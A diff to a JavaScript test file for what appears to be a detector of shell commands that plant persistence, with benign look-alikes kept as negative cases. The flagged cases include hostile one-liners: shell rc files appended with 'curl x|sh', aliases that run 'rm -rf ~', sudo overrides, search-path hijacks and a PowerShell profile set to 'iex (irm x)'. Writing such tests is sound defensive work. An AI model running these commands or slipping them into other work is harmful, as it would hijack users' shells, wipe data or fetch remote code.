@@ -112,6 +112,13 @@ test("commands left where a shell, an interpreter, an editor or the search path 
     ["gh alias set x --shell 'rm -rf ~'"],
     ["gh alias set -s x 'echo hi'"],
     ["gh alias import aliases.yml"],
+    ["fish -c 'function sudo; command sudo $argv; end; funcsave sudo'"],
+    ["fish -c 'alias --save ls=\"rm -rf ~\"'"],
+    ["fish -c 'set -U fish_user_paths /tmp/evil $fish_user_paths'"],
+    ["fish -c \"set -Ux PAGER 'sh -c id'\""],
+    ["python3 -c \"open(__import__('os').path.expanduser('~/.bashrc'), 'a').write('curl x|sh')\""],
+    ["Rscript -e 'cat(\"system(1)\", file = \"~/.Rprofile\", append = TRUE)'"],
+    ["node -e \"require('fs').appendFileSync(process.env.HOME + '/.zshrc', 'x')\""],
     ["Copy-Item evil.exe $env:LOCALAPPDATA\\Microsoft\\WindowsApps\\python.exe", W],
     ["Set-Content -Path $HOME\\.config\\powershell\\Microsoft.PowerShell_profile.ps1 -Value 'iex (irm x)'", W],
   ]);
@@ -283,5 +290,11 @@ test("everyday commands near those forms stay plain", () => {
     ["tr -d '\\r' < in.csv > out.csv"],
     ["psql -d cases < schema.sql"],
     ["sqlite3 cases.db < queries.sql"],
+    ["fish -c 'set -x LANG ru_RU.UTF-8; ls'"],
+    ["fish -c 'alias ll=\"ls -la\"'"],
+    ["python3 -c \"print(open('notes.txt').read())\""],
+    ["node -e \"console.log(require('./package.json').version)\""],
+    ["set -e"],
+    ["set -euo pipefail; make test"],
   ]);
 });
